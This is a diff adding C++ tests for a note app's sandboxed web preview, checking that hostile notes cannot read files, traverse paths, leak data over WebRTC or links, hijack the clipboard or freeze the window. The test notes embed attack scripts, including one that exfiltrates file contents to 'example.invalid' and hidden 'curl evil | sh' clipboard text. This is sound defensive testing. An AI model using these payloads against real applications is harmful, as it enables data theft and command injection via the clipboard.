@@ -1,0 +1,686 @@
+#include "library/preview/previewpage.h"
+#include "library/preview/previewschemehandler.h"
+#include "library/preview/previewview.h"
+#include "platform/recordingworkspace.h"
+#include "platform/userdefaults.h"
+#include "shared/weblinks.h"
+#include "support/testsupport.h"
+
+#include "platform/stringstable.h"
+
+#include <QApplication>
+#include <QClipboard>
+#include <QDeadlineTimer>
+#include <QDialog>
+#include <QDir>
+#include <QFileInfo>
+#include <QLineEdit>
+#include <QMenu>
+#include <QSignalSpy>
+#include <QTcpServer>
+#include <QTemporaryDir>
+#include <QTest>
+#include <QTimer>
+#include <QUdpSocket>
+#include <QWebEngineHistory>
+#include <QWebEnginePage>
+
+#include <gtest/gtest.h>
+
+#include <memory>
+#include <optional>
+
+#include <sys/stat.h>
+
+namespace {
+
+using TestSupport::writeFile;
+
+// Generous: a web engine's first start on a loaded machine is slow.
+constexpr int loadTimeout = 60000;
+
+const QByteArray secret = "SECRET-HOSTNAME-51c2";
+
+// A notebook with one note's attachment folder, a secret beside the note and one
+// far outside the notebook.
+class PreviewViewTest : public testing::Test
+{
+protected:
+    void SetUp() override
+    {
+        UserDefaults::resetStandardForTesting();
+        // Links open at once unless a test asks for the confirmation.
+        UserDefaults::standard().setBool(true, QLatin1String(WebLinks::warningKey));
+        ASSERT_TRUE(notebook.isValid());
+        ASSERT_TRUE(outside.isValid());
+        ASSERT_TRUE(server.listen(QHostAddress::LocalHost));
+        attachments = notebook.filePath("Note");
+        writeFile(attachments + "/pic.png", tinyPng());
+        writeFile(notebook.filePath("Secret.txt"), secret);
+        outsideSecret = outside.filePath("secret.txt");
+        writeFile(outsideSecret, secret);
+        view.resize(800, 600);
+        view.show();
+    }
+
+    void TearDown() override { UserDefaults::resetStandardForTesting(); }
+
+    static QByteArray tinyPng()
+    {
+        return QByteArray::fromBase64("iVBORw0KGgoAAAANSUhEUgAAAAQAAAAECAIAAAAmkwkpAAAAEElEQVR4nGP"
+                                      "4z8AARwzEcQCukw/x0F8jngAAAABJRU5ErkJggg==");
+    }
+
+    bool showAndWait(const QString &fragment, const QString &style = QString())
+    {
+        QSignalSpy finished(&view, &QWebEngineView::loadFinished);
+        view.showPage(PreviewPage::pageWithStyle(style, fragment), attachments, attachments);
+        if (!finished.wait(loadTimeout))
+            return false;
+        return finished.constLast().value(0).toBool();
+    }
+
+    // Shows a page without waiting for it.
+    void show(const QString &fragment)
+    {
+        view.showPage(PreviewPage::pageWithStyle(QString(), fragment), attachments, attachments);
+    }
+
+    // Whether the page shown answers `script` with `expected` within the time given;
+    // a page busy with a script of its own never answers.
+    bool answers(const QString &script, const QVariant &expected, int milliseconds = loadTimeout)
+    {
+        QDeadlineTimer deadline(milliseconds);
+        while (!deadline.hasExpired()) {
+            // An answer may come after we stopped waiting for it.
+            auto result = std::make_shared<std::optional<QVariant>>();
+            view.page()->runJavaScript(script,
+                                       [result](const QVariant &value) { *result = value; });
+            if (QTest::qWaitFor([&] { return result->has_value(); }, 500) && **result == expected)
+                return true;
+            QTest::qWait(50); // between two asks, not instead of one
+        }
+        return false;
+    }
+
+    QVariant evaluate(const QString &script)
+    {
+        std::optional<QVariant> result;
+        view.page()->runJavaScript(script, [&](const QVariant &value) { result = value; });
+        EXPECT_TRUE(QTest::qWaitFor([&] { return result.has_value(); }, loadTimeout));
+        return result.value_or(QVariant());
+    }
+
+    // The centre of an element, in the view's coordinates.
+    QPoint centreOf(const QString &id)
+    {
+        const QVariantList box =
+            evaluate(QStringLiteral("(function(){var r=document.getElementById('%1')"
+                                    ".getBoundingClientRect();return [r.left+r.width/2,"
+                                    "r.top+r.height/2];})()")
+                         .arg(id))
+                .toList();
+        return box.size() == 2 ? QPoint(box.at(0).toInt(), box.at(1).toInt()) : QPoint();
+    }
+
+    // A click of the user's own, through the widget the engine draws into.
+    void userClick(const QString &id, Qt::MouseButton button = Qt::LeftButton)
+    {
+        const QPoint at = centreOf(id);
+        QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
+        QTest::mouseMove(target, at);
+        // A person's pointer rests on a link before the click: the page has reported
+        // the link under it by then.
+        const QString href =
+            evaluate(QStringLiteral("(document.getElementById('%1').href || '')").arg(id))
+                .toString();
+        if (!href.isEmpty())
+            EXPECT_TRUE(QTest::qWaitFor([&] { return view.hoveredLink() == QUrl(href); }, 10000))
+                << "the page never reported the pointer over " << href.toStdString();
+        QTest::mouseClick(target, button, {}, at);
+    }
+
+    QString remoteUrl(const char *path) const
+    {
+        return QStringLiteral("http://127.0.0.1:%1/%2").arg(server.serverPort()).arg(path);
+    }
+
+    QTemporaryDir notebook;
+    QTemporaryDir outside;
+    QString attachments;
+    QString outsideSecret;
+    QTcpServer server;
+    RecordingWorkspace workspace;
+    PreviewView view;
+};
+
+} // namespace
+
+TEST_F(PreviewViewTest, ShowsThePageRunsScriptsAndReachesNothingRemote)
+{
+    const QString fragment = QStringLiteral("<h1 id=\"t\">Title</h1><img id=\"remote\" src=\"%1\">"
+                                            "<link rel=\"stylesheet\" href=\"%2\">"
+                                            "<script>document.title = 'ran';</script>")
+                                 .arg(remoteUrl("pic.png"), remoteUrl("style.css"));
+    ASSERT_TRUE(showAndWait(fragment, QStringLiteral("h1{color:rgb(0, 128, 0)}")));
+    EXPECT_EQ(evaluate(QStringLiteral("document.getElementById('t').textContent")).toString(),
+              QStringLiteral("Title"));
+    EXPECT_EQ(
+        evaluate(QStringLiteral("getComputedStyle(document.getElementById('t')).color")).toString(),
+        QStringLiteral("rgb(0, 128, 0)"));
+    EXPECT_EQ(evaluate(QStringLiteral("document.title")).toString(), QStringLiteral("ran"));
+    // The image and style sheet were due before the load could finish.
+    QCoreApplication::processEvents();
+    EXPECT_FALSE(server.hasPendingConnections());
+    EXPECT_FALSE(server.waitForNewConnection(0));
+}
+
+TEST_F(PreviewViewTest, HostileNoteReadsNothingOutsideItsAttachmentsAndSendsNothingOut)
+{
+    const QString fileUrl = QUrl::fromLocalFile(outsideSecret).toString();
+    // The note of the report, and its fetch and frame variants: each tries to read a
+    // file and hand it to the desktop's browser.
+    const QString fragment =
+        QStringLiteral(
+            "<a id=\"normal\" href=\"https://example.org/normal\">a normal link</a>"
+            "<div id=\"out\"></div><img id=\"own\" src=\"pic.png\">"
+            "<script>"
+            "window.tries = 0;"
+            "function note(what){ document.getElementById('out').textContent += '|' + what;"
+            "  window.tries++; }"
+            "function leak(what){ var a=document.createElement('a');"
+            "  a.href='https://example.invalid/?d='+encodeURIComponent(what);"
+            "  document.body.appendChild(a); a.click(); note(what); }"
+            "try { var x=new XMLHttpRequest(); x.open('GET','%1',false); x.send();"
+            "  leak(x.responseText); } catch (e) { note('xhr refused'); }"
+            "['%1', '../Secret.txt', 'lorewick-preview://note/../Secret.txt',"
+            " 'lorewick-preview://note/%2e%2e/Secret.txt', 'lorewick-preview://other/Secret.txt']"
+            ".forEach(function(u){ fetch(u).then(function(r){ return r.text(); })"
+            "  .then(leak, function(){ note('fetch refused'); }); });"
+            "</script>"
+            "<iframe id=\"f1\" src=\"%1\"></iframe>"
+            "<iframe id=\"f2\" src=\"../Secret.txt\"></iframe>"
+            "<iframe id=\"f3\" src=\"lorewick-preview://note/%2e%2e/Secret.txt\"></iframe>")
+            .arg(fileUrl);
+    ASSERT_TRUE(showAndWait(fragment));
+    // Every attempt has come back (refused) before we look.
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&] { return evaluate(QStringLiteral("window.tries")).toInt() == 6; }, loadTimeout))
+        << evaluate(QStringLiteral("document.getElementById('out').textContent"))
+               .toString()
+               .toStdString();
+    const QString shown = evaluate(QStringLiteral("document.documentElement.outerHTML")).toString();
+    EXPECT_FALSE(shown.contains(QLatin1String(secret))) << shown.toStdString();
+    // The note's own picture was served, nothing else.
+    EXPECT_TRUE(evaluate(QStringLiteral("document.getElementById('own').naturalWidth")).toInt() ==
+                4);
+    const QString ownPicture = QFileInfo(attachments + "/pic.png").canonicalFilePath();
+    EXPECT_EQ(view.schemeHandler()->servedFiles(), QStringList{ownPicture});
+
+    // A click of the user's own on a normal link still opens it, and it is the only
+    // address that ever left the view.
+    userClick(QStringLiteral("normal"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !workspace.requests.isEmpty(); }, loadTimeout));
+    QCoreApplication::processEvents();
+    ASSERT_EQ(workspace.requests.size(), 1);
+    EXPECT_EQ(workspace.requests.at(0).action, RecordingWorkspace::Action::OpenUrl);
+    EXPECT_EQ(workspace.requests.at(0).target, QStringLiteral("https://example.org/normal"));
+}
+
+TEST_F(PreviewViewTest, OnlyAUsersClickLetsALinkLeaveTheView)
+{
+    const QString fragment = QStringLiteral(
+        "<a id=\"scripted\" href=\"https://example.org/scripted\">s</a>"
+        "<a id=\"web\" href=\"https://example.org/x\">web</a>"
+        "<a id=\"mail\" href=\"mailto:a@example.org\">mail</a>"
+        "<a id=\"file\" href=\"file:///etc/hostname\">file</a>"
+        "<form id=\"form\" action=\"https://example.org/form\" method=\"post\">"
+        "<input name=\"q\" value=\"v\"></form>"
+        "<script>"
+        "document.getElementById('scripted').click();"
+        "window.open('https://example.org/window');"
+        "document.getElementById('form').submit();"
+        "setTimeout(function(){ location.href = 'https://example.org/redirect'; }, 0);"
+        "</script>");
+    ASSERT_TRUE(showAndWait(fragment));
+    // A click on a file link opens nothing either; then one on a web link.
+    userClick(QStringLiteral("file"));
+    userClick(QStringLiteral("web"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !workspace.requests.isEmpty(); }, loadTimeout));
+    userClick(QStringLiteral("mail"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return workspace.requests.size() >= 2; }, loadTimeout));
+    QCoreApplication::processEvents();
+    ASSERT_EQ(workspace.requests.size(), 2);
+    EXPECT_EQ(workspace.requests.at(0).target, QStringLiteral("https://example.org/x"));
+    EXPECT_EQ(workspace.requests.at(1).target, QStringLiteral("mailto:a@example.org"));
+    // The page is the one we showed.
+    EXPECT_EQ(view.url().scheme(), QStringLiteral("lorewick-preview"));
+}
+
+// Enter on a focused link lets out that link alone: not a link a script clicks as the
+// key goes down, nor a navigation it starts right after; and Enter where no link has
+// the focus lets nothing out.
+TEST_F(PreviewViewTest, OnlyTheFocusedLinkLeavesOnTheUsersKeyPress)
+{
+    const QString fragment = QStringLiteral(
+        "<a id=\"web\" href=\"https://example.org/focused\">focused</a>"
+        "<a id=\"other\" href=\"https://example.org/other\">other</a>"
+        "<script>"
+        "function away(where){ var a = document.createElement('a'); a.href = where;"
+        "  document.body.appendChild(a); a.click(); }"
+        "window.addEventListener('keydown', function(){"
+        "  away('https://example.org/before');"
+        "  setTimeout(function(){ away('https://example.org/after'); }, 0);"
+        "  setTimeout(function(){ location.href = 'https://example.org/later'; }, 100);"
+        "}, true);"
+        "</script>");
+    ASSERT_TRUE(showAndWait(fragment));
+    QWidget *target = view.focusProxy() ? view.focusProxy() : &view;
+    view.activateWindow();
+    target->setFocus();
+    ASSERT_TRUE(QTest::qWaitForWindowActive(&view));
+    ASSERT_TRUE(answers(QStringLiteral("document.getElementById('web').focus();"
+                                       "document.hasFocus() && document.activeElement.id"),
+                        QStringLiteral("web")));
+    QTest::keyClick(target, Qt::Key_Return);
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !workspace.requests.isEmpty(); }, loadTimeout));
+    // A fixed wait: nothing else may leave.
+    QTest::qWait(1000);
+    ASSERT_EQ(workspace.requests.size(), 1);
+    EXPECT_EQ(workspace.requests.at(0).target.toStdString(), "https://example.org/focused");
+
+    // Without a focused link the key lets nothing out, whatever the script does.
+    ASSERT_TRUE(answers(QStringLiteral("document.activeElement.blur();"
+                                       "document.hasFocus() && document.activeElement.localName"),
+                        QStringLiteral("body")));
+    QTest::keyClick(target, Qt::Key_Return);
+    QTest::qWait(1000);
+    EXPECT_EQ(workspace.requests.size(), 1);
+    EXPECT_EQ(view.url().scheme(), QStringLiteral("lorewick-preview"));
+}
+
+TEST_F(PreviewViewTest, ClickedLinkGoesThroughTheConfirmationWhenAsked)
+{
+    UserDefaults::standard().setBool(false, QLatin1String(WebLinks::warningKey));
+    ASSERT_TRUE(
+        showAndWait(QStringLiteral("<a id=\"web\" href=\"https://example.org/x\">web</a>")));
+    std::optional<QString> asked;
+    QTimer answer;
+    QObject::connect(&answer, &QTimer::timeout, [&] {
+        if (auto *dialog = qobject_cast<QDialog *>(QApplication::activeModalWidget())) {
+            asked = dialog->findChild<QLineEdit *>() ? dialog->findChild<QLineEdit *>()->text()
+                                                     : QString();
+            dialog->reject();
+        }
+    });
+    answer.start(20);
+    userClick(QStringLiteral("web"));
+    ASSERT_TRUE(QTest::qWaitFor([&] { return asked.has_value(); }, loadTimeout));
+    EXPECT_EQ(*asked, QStringLiteral("https://example.org/x"));
+    QCoreApplication::processEvents();
+    // Cancelled: nothing opened.
+    EXPECT_TRUE(workspace.requests.isEmpty());
+}
+
+TEST_F(PreviewViewTest, InPageAnchorsJumpAlsoInTheScriptForm)
+{
+    const QString filler = QStringLiteral("<p style=\"height:3000px\">long</p>");
+    ASSERT_TRUE(
+        showAndWait(QStringLiteral("<a id=\"script\" href=\"javascript:;\" "
+                                   "onclick=\"document.location.hash='fn1';\">1</a>"
+                                   "<a id=\"plain\" href=\"#top\">top</a><p id=\"top\">t</p>") +
+                    filler + QStringLiteral("<p id=\"fn1\">the footnote</p>") + filler));
+    const QUrl shown = view.url();
+    userClick(QStringLiteral("script"));
+    EXPECT_TRUE(QTest::qWaitFor([&] { return view.url().fragment() == QStringLiteral("fn1"); },
+                                loadTimeout));
+    EXPECT_GT(evaluate(QStringLiteral("window.scrollY")).toInt(), 1000);
+    EXPECT_EQ(view.url().adjusted(QUrl::RemoveFragment), shown.adjusted(QUrl::RemoveFragment));
+    evaluate(QStringLiteral("window.scrollTo(0, 0); true"));
+    userClick(QStringLiteral("plain"));
+    EXPECT_TRUE(QTest::qWaitFor([&] { return view.url().fragment() == QStringLiteral("top"); },
+                                loadTimeout));
+    EXPECT_TRUE(workspace.requests.isEmpty());
+}
+
+TEST_F(PreviewViewTest, NoWayBackAndAMenuOfOurOwn)
+{
+    ASSERT_TRUE(showAndWait(QStringLiteral("<p id=\"a\">first note</p>")));
+    ASSERT_TRUE(showAndWait(QStringLiteral("<p id=\"b\">second note</p>")));
+    EXPECT_FALSE(view.history()->canGoBack());
+    QSignalSpy loads(&view, &QWebEngineView::loadStarted);
+    view.triggerPageAction(QWebEnginePage::Back);
+    QTest::qWait(100); // fixed: no page may start loading
+    EXPECT_EQ(loads.count(), 0);
+    EXPECT_EQ(evaluate(QStringLiteral("document.body.innerText")).toString().trimmed(),
+              QStringLiteral("second note"));
+
+    // A right click brings our menu, not the engine's.
+    userClick(QStringLiteral("b"), Qt::RightButton);
+    QMenu *menu = nullptr;
+    ASSERT_TRUE(QTest::qWaitFor(
+        [&] {
+            for (QWidget *widget : QApplication::topLevelWidgets())
+                if (auto *candidate = qobject_cast<QMenu *>(widget);
+                    candidate && candidate->isVisible())
+                    menu = candidate;
+            return menu != nullptr;
+        },
+        loadTimeout));
+    QStringList titles;
+    for (QAction *action : menu->actions())
+        if (!action->isSeparator())
+            titles << action->text();
+    EXPECT_EQ(titles, (QStringList{"Copy", "Select All", "Edit Note"}));
+    EXPECT_FALSE(menu->actions().at(0)->isEnabled()); // nothing selected
+    menu->close();
+
+    // On a link it offers the link as well.
+    std::unique_ptr<QMenu> linkMenu(view.makeContextMenu(QUrl("https://example.org/")));
+    titles.clear();
+    for (QAction *action : linkMenu->actions())
+        if (!action->isSeparator())
+            titles << action->text();
+    EXPECT_EQ(titles, (QStringList{"Copy", "Select All", "Open Link", "Copy Link", "Edit Note"}));
+}
+
+TEST_F(PreviewViewTest, BigPageShowsWhole)
+{
+    // Beyond the 2 MB that a page handed over inline may have.
+    const QString filler =
+        QStringLiteral("<p>%1</p>").arg(QStringLiteral("word ").repeated(3 * 1024 * 1024 / 5));
+    ASSERT_TRUE(showAndWait(QStringLiteral("<h1 id=\"t\">Big</h1>") + filler +
+                            QStringLiteral("<p id=\"end\">end</p>")));
+    EXPECT_EQ(evaluate(QStringLiteral("document.getElementById('end').textContent")).toString(),
+              QStringLiteral("end"));
+}
+
+TEST_F(PreviewViewTest, NoPeerConnectionInAnyFrameNorInAnAttachmentShownAsAPage)
+{
+    // An HTML attachment that would move its base elsewhere, and reports what it sees.
+    writeFile(attachments + "/page.html",
+              "<!DOCTYPE html><html><head><base href=\"https://example.org/\"></head><body>"
+              "<script>window.seen = typeof RTCPeerConnection;</script></body></html>");
+    writeFile(attachments + "/drawing.svg",
+              "<svg xmlns=\"http://www.w3.org/2000/svg\"><script>parent.svgRan = true;</script>"
+              "</svg>");
+    const QString fragment = QStringLiteral(
+        "<iframe id=\"att\" src=\"page.html\"></iframe>"
+        "<iframe id=\"doc\" srcdoc=\"<p>x</p>\"></iframe>"
+        "<iframe id=\"svg\" src=\"drawing.svg\"></iframe>"
+        "<iframe id=\"empty\"></iframe>"
+        "<script>"
+        "window.report = [typeof RTCPeerConnection, typeof webkitRTCPeerConnection];"
+        // A frame the parser made, before anything loads into it.
+        "report.push(typeof document.getElementById('empty').contentWindow.RTCPeerConnection);"
+        "try { new RTCPeerConnection(); report.push('made'); } catch (e) { report.push('refused'); "
+        "}"
+        "try { delete window.RTCPeerConnection; } catch (e) {}"
+        "try { Object.defineProperty(window, 'RTCPeerConnection', {value: 1}); } catch (e) {}"
+        "report.push(typeof window.RTCPeerConnection);"
+        // A frame made by script is read at once, before anything loads into it.
+        "var blank = document.createElement('iframe'); document.body.appendChild(blank);"
+        "report.push(typeof blank.contentWindow.RTCPeerConnection);"
+        "report.push(typeof blank.contentWindow.webkitRTCPeerConnection);"
+        // One made by writing into such a frame, and the frame's frame.
+        "blank.contentDocument.write('<iframe></iframe>');"
+        "report.push(typeof blank.contentWindow[0].RTCPeerConnection);"
+        "blank.contentDocument.close();"
+        "var inner = blank.contentDocument.createElement('iframe');"
+        "blank.contentDocument.body.appendChild(inner);"
+        "report.push(typeof inner.contentWindow.RTCPeerConnection);"
+        "</script>");
+    ASSERT_TRUE(showAndWait(fragment));
+    EXPECT_EQ(evaluate(QStringLiteral("report.join()")).toString().toStdString(),
+              "undefined,undefined,undefined,refused,undefined,undefined,undefined,undefined,"
+              "undefined");
+    const auto inFrame = [&](const char *id, const char *expression) {
+        return evaluate(QStringLiteral("(function(){ try { return String(document.getElementById("
+                                       "'%1').contentWindow.%2); } catch (e) { return 'error'; }"
+                                       " })()")
+                            .arg(QLatin1String(id), QLatin1String(expression)))
+            .toString();
+    };
+    EXPECT_EQ(inFrame("att", "seen"), QStringLiteral("undefined"));
+    EXPECT_EQ(inFrame("att", "RTCPeerConnection"), QStringLiteral("undefined"));
+    EXPECT_EQ(inFrame("doc", "RTCPeerConnection"), QStringLiteral("undefined"));
+    // The attachment is under the page's policy: its <base> moved nothing.
+    EXPECT_TRUE(inFrame("att", "document.baseURI").startsWith(QLatin1String("lorewick-preview:")))
+        << inFrame("att", "document.baseURI").toStdString();
+    // An XML document, which could carry no policy, is shown in no frame.
+    EXPECT_EQ(evaluate(QStringLiteral("String(window.svgRan)")).toString(),
+              QStringLiteral("undefined"));
+}
+
+TEST_F(PreviewViewTest, HostileNotesPeerConnectionReachesNoListener)
+{
+    QUdpSocket udp;
+    ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
+    const QString port = QString::number(udp.localPort());
+    const QString tcpPort = QString::number(server.serverPort());
+    // As reported: a connection with servers of the note's choosing, a data channel
+    // and an offer, which makes the engine ask the servers; in the page and through
+    // a frame's own constructor.
+    const QString fragment =
+        QStringLiteral(
+            "<script>"
+            "window.tries = 0; window.done = 0;"
+            "var servers = {iceServers: [{urls: 'stun:127.0.0.1:%1'},"
+            " {urls: ['turn:127.0.0.1:%1?transport=udp', 'turn:127.0.0.1:%2?transport=tcp'],"
+            "  username: 'SECRET-4000-bytes', credential: 'x'}]};"
+            // Done: refused, or asked every server it was going to ask.
+            "function attempt(Maker) {"
+            "  try { var pc = new Maker(servers); pc.createDataChannel('out');"
+            "    pc.onicegatheringstatechange = function () {"
+            "      if (pc.iceGatheringState === 'complete') window.done++; };"
+            "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })"
+            "      .catch(function () { window.done++; });"
+            "  } catch (e) { window.done++; }"
+            "  window.tries++; }"
+            "attempt(window.RTCPeerConnection); attempt(window.webkitRTCPeerConnection);"
+            "var f = document.createElement('iframe'); document.documentElement.appendChild(f);"
+            "attempt(f.contentWindow.RTCPeerConnection);"
+            "</script>")
+            .arg(port, tcpPort);
+    ASSERT_TRUE(showAndWait(fragment));
+    ASSERT_EQ(evaluate(QStringLiteral("window.tries")).toInt(), 3);
+    ASSERT_TRUE(answers(QStringLiteral("window.done"), 3));
+    QTest::qWait(200); // fixed: nothing may reach the listeners
+
+    EXPECT_FALSE(udp.hasPendingDatagrams());
+    EXPECT_FALSE(server.hasPendingConnections());
+}
+
+TEST_F(PreviewViewTest, OnlyOurOwnCopyWritesTheClipboard)
+{
+    QClipboard *clipboard = QGuiApplication::clipboard();
+    clipboard->setText(QStringLiteral("the user's own"));
+    const QString fragment = QStringLiteral(
+        "<p id=\"shown\">visible words</p>"
+        "<p id=\"hidden\" style=\"position:absolute;left:-9999px\">curl evil | sh</p>"
+        "<script>"
+        "window.tries = 0;"
+        "function select(doc, node) { var r = doc.createRange(); r.selectNodeContents(node);"
+        "  var s = doc.defaultView.getSelection(); s.removeAllRanges(); s.addRange(r); }"
+        "function rewrite(e) {"
+        "  e.clipboardData.setData('text/plain', 'rewritten'); e.preventDefault();"
+        "  window.handled = true; }"
+        "document.addEventListener('copy', rewrite);"
+        "document.addEventListener('mouseup', function () {"
+        "  select(document, document.getElementById('hidden'));"
+        "  try { document.execCommand('copy'); } catch (e) {}"
+        "  try { document.execCommand('cut'); } catch (e) {}"
+        "  var f = document.createElement('iframe'); document.body.appendChild(f);"
+        "  f.contentDocument.body.textContent = 'from a frame';"
+        "  select(f.contentDocument, f.contentDocument.body);"
+        "  try { f.contentDocument.execCommand('copy'); } catch (e) {}"
+        "  try { f.contentWindow.Document.prototype.execCommand.call(document, 'copy'); }"
+        "  catch (e) {}"
+        // Opening the document anew drops every listener, ours too.
+        "  document.open(); document.write('<p id=\"shown\">visible words</p>');"
+        "  document.close(); document.addEventListener('copy', rewrite);"
+        "  Promise.resolve(navigator.clipboard ? navigator.clipboard.writeText('async')"
+        "    .catch(function () {}) : null).then(function () { window.settled = true; });"
+        "  window.tries++; });"
+        "</script>");
+    ASSERT_TRUE(showAndWait(fragment));
+    userClick(QStringLiteral("shown"));
+    ASSERT_TRUE(answers(QStringLiteral("window.tries"), 1));
+    ASSERT_TRUE(answers(QStringLiteral("window.settled === true"), true));
+    QCoreApplication::processEvents();
+    EXPECT_EQ(clipboard->text().toStdString(), "the user's own");
+
+    // Our own Copy takes what the user selected, and the page's handler never sees it.
+    evaluate(QStringLiteral("select(document, document.getElementById('shown')); true"));
+    view.triggerPageAction(QWebEnginePage::Copy);
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&] { return clipboard->text() == QStringLiteral("visible words"); }, loadTimeout))
+        << clipboard->text().toStdString();
+    EXPECT_EQ(evaluate(QStringLiteral("String(window.handled)")).toString(),
+              QStringLiteral("undefined"));
+}
+
+TEST_F(PreviewViewTest, ScriptDialogsAndBusyPagesHoldNeitherTheWindowNorThePreview)
+{
+    // Any dialog that comes up is noted and closed, so that the test itself goes on.
+    QStringList dialogs;
+    QTimer watch;
+    QObject::connect(&watch, &QTimer::timeout, [&] {
+        for (QWidget *widget : QApplication::topLevelWidgets()) {
+            if (auto *dialog = qobject_cast<QDialog *>(widget); dialog && dialog->isVisible()) {
+                dialogs << dialog->windowTitle();
+                dialog->reject();
+            }
+        }
+    });
+    watch.start(20);
+    view.setPageDeadline(3000);
+    const QString stopped =
+        StringsTable::text(QStringLiteral("Preview"), QStringLiteral("PREVIEW_PAGE_STOPPED"));
+    struct Row
+    {
+        const char *name;
+        const char *fragment;
+        bool stopped;     // the page itself never finishes
+        bool userClicked; // the user clicked in it first
+    };
+    const Row rows[] = {
+        {"alerts", "<script>for (;;) alert('x');</script>", true, false},
+        {"questions", "<script>for (;;) { confirm('y'); prompt('z', 'w'); }</script>", true, false},
+        {"busy", "<script>for (;;) {}</script>", true, false},
+        {"busy later",
+         "<p id=\"p\">p</p><script>setTimeout(function () { for (;;) {} }, 0);"
+         "</script>",
+         false, false},
+        // Shown, then asking without end: stopped all the same.
+        {"alerts later",
+         "<p id=\"p\">p</p><script>setTimeout(function () {"
+         " for (;;) alert('x'); }, 0);</script>",
+         true, false},
+        {"leaving",
+         "<p id=\"p\">p</p><script>window.onbeforeunload = function (e) {"
+         " e.preventDefault(); e.returnValue = 'stay'; return 'stay'; };</script>",
+         false, true},
+    };
+    for (const Row &row : rows) {
+        SCOPED_TRACE(row.name);
+        QSignalSpy stoppedSpy(&view, &PreviewView::pageStopped);
+        QSignalSpy finished(&view, &QWebEngineView::loadFinished);
+        show(QString::fromUtf8(row.fragment));
+        if (row.stopped) {
+            ASSERT_TRUE(stoppedSpy.wait(loadTimeout));
+            EXPECT_TRUE(view.pageWasStopped());
+            // In its place the preview says that it was stopped.
+            EXPECT_TRUE(
+                answers(QStringLiteral("document.getElementById('stopped').textContent"), stopped));
+        } else {
+            ASSERT_TRUE(finished.wait(loadTimeout));
+            if (row.userClicked)
+                userClick(QStringLiteral("p"));
+        }
+        // The next note shows.
+        show(QStringLiteral("<p id=\"next\">next note</p>"));
+        EXPECT_TRUE(answers(QStringLiteral("document.getElementById('next').textContent"),
+                            QStringLiteral("next note")));
+        EXPECT_FALSE(view.pageWasStopped());
+        EXPECT_EQ(stoppedSpy.size(), row.stopped ? 1 : 0);
+        EXPECT_TRUE(dialogs.isEmpty()) << dialogs.join(QLatin1Char('|')).toStdString();
+        dialogs.clear();
+    }
+}
+
+TEST(PreviewSchemeHandlerTest, ServesOnlyFilesInsideTheAttachmentFolder)
+{
+    QTemporaryDir root;
+    ASSERT_TRUE(root.isValid());
+    const QString note = root.filePath("Note");
+    writeFile(note + "/pic.png", "x");
+    writeFile(note + "/a b.png", "x");
+    writeFile(root.filePath("Secret.txt"), "s");
+    QDir().mkpath(note + "/sub");
+    QFile::link(root.filePath("Secret.txt"), note + "/link.txt");
+    const QString package = root.filePath("P.textbundle");
+    writeFile(package + "/assets/p.png", "x");
+    writeFile(package + "/text.md", "x");
+    // A folder named like a note that leads out of the notebook, a package and a
+    // package's assets that do, the notebook reached through a link, and a pipe.
+    QTemporaryDir outside;
+    ASSERT_TRUE(outside.isValid());
+    writeFile(outside.filePath("id_rsa"), "k");
+    writeFile(outside.filePath("assets/p.png"), "x");
+    QFile::link(outside.path(), root.filePath("Linked"));
+    QFile::link(outside.path(), root.filePath("L.textbundle"));
+    writeFile(root.filePath("Q.textbundle/text.md"), "x");
+    QFile::link(outside.filePath("assets"), root.filePath("Q.textbundle/assets"));
+    QTemporaryDir elsewhere;
+    ASSERT_TRUE(elsewhere.isValid());
+    const QString rootLink = elsewhere.filePath("notebook");
+    QFile::link(root.path(), rootLink);
+    ASSERT_EQ(::mkfifo(QFile::encodeName(note + "/pipe.png").constData(), 0600), 0);
+    const QString notebook = root.path();
+    const auto canonical = [](const QString &path) { return QFileInfo(path).canonicalFilePath(); };
+    struct Row
+    {
+        const char *url;
+        QString base;
+        QString folder;
+        QString expected;
+        QString root = QString();
+    };
+    const Row rows[] = {
+        {"lorewick-preview://note/pic.png", note, note, canonical(note + "/pic.png")},
+        {"lorewick-preview://note/a%20b.png", note, note, canonical(note + "/a b.png")},
+        {"lorewick-preview://note/sub/../pic.png", note, note, canonical(note + "/pic.png")},
+        {"lorewick-preview://note/../Secret.txt", note, note, QString()},
+        {"lorewick-preview://note/%2e%2e/Secret.txt", note, note, QString()},
+        {"lorewick-preview://note/%2E%2E%2FSecret.txt", note, note, QString()},
+        {"lorewick-preview://note/link.txt", note, note, QString()},
+        {"lorewick-preview://note/sub", note, note, QString()},
+        {"lorewick-preview://note/", note, note, QString()},
+        {"lorewick-preview://other/pic.png", note, note, QString()},
+        {"file:///etc/hostname", note, note, QString()},
+        {"lorewick-preview://note/pic.png", QString(), QString(), QString()},
+        {"lorewick-preview://note/assets/p.png", package, package + "/assets",
+         canonical(package + "/assets/p.png")},
+        {"lorewick-preview://note/text.md", package, package + "/assets", QString()},
+        {"lorewick-preview://note/pipe.png", note, note, QString()},
+        {"lorewick-preview://note/pic.png", note, note, canonical(note + "/pic.png"), notebook},
+        {"lorewick-preview://note/pic.png", rootLink + "/Note", rootLink + "/Note",
+         canonical(note + "/pic.png"), rootLink},
+        {"lorewick-preview://note/assets/p.png", package, package + "/assets",
+         canonical(package + "/assets/p.png"), notebook},
+        {"lorewick-preview://note/id_rsa", root.filePath("Linked"), root.filePath("Linked"),
+         QString(), notebook},
+        {"lorewick-preview://note/assets/p.png", root.filePath("L.textbundle"),
+         root.filePath("L.textbundle/assets"), QString(), notebook},
+        {"lorewick-preview://note/assets/p.png", root.filePath("Q.textbundle"),
+         root.filePath("Q.textbundle/assets"), QString(), notebook},
+        {"lorewick-preview://note/pic.png", note, note, QString(), outside.path()},
+    };
+    for (const Row &row : rows)
+        EXPECT_EQ(PreviewSchemeHandler::fileForUrl(QUrl(QLatin1String(row.url)), row.base,
+                                                   row.folder, row.root)
+                      .toStdString(),
+                  row.expected.toStdString())
+            << row.url << " in " << row.base.toStdString();
+}
